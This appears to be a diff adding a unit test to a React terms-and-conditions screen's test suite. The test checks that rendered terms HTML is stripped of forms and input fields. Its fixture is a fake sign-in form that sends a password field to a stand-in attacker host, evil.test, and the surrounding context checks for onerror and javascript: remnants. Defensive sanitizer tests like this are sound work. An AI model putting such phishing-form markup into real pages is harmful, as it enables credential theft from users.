@@ -32,6 +32,17 @@ describe('TermsAndConditionScreen', () => {
     expect(body().innerHTML).not.toMatch(/onerror|javascript:|__ran/);
   });
 
+  it('drops forms and their fields, keeping the text around them', () => {
+    Constant.termsAndCondition =
+      '<p>Sign in again:</p><form action="https://evil.test/steal"><input name="password" type="password">' +
+      '<textarea name="note"></textarea><button formaction="https://evil.test">Go</button></form><p>Thanks</p>';
+    render(<TermsAndConditionScreen type="termAndCondition" />);
+    expect(body().querySelector('form, input, textarea, button')).toBeNull();
+    expect(body().innerHTML).not.toMatch(/evil\.test|password/);
+    expect(body()).toHaveTextContent('Sign in again:');
+    expect(body()).toHaveTextContent('Thanks');
+  });
+
   it.each([
     ['privacy', 'en', 'Privacy Policy', 'Default privacy'],
     ['privacy', 'ar', 'Privacy Policy', 'خصوصية'],
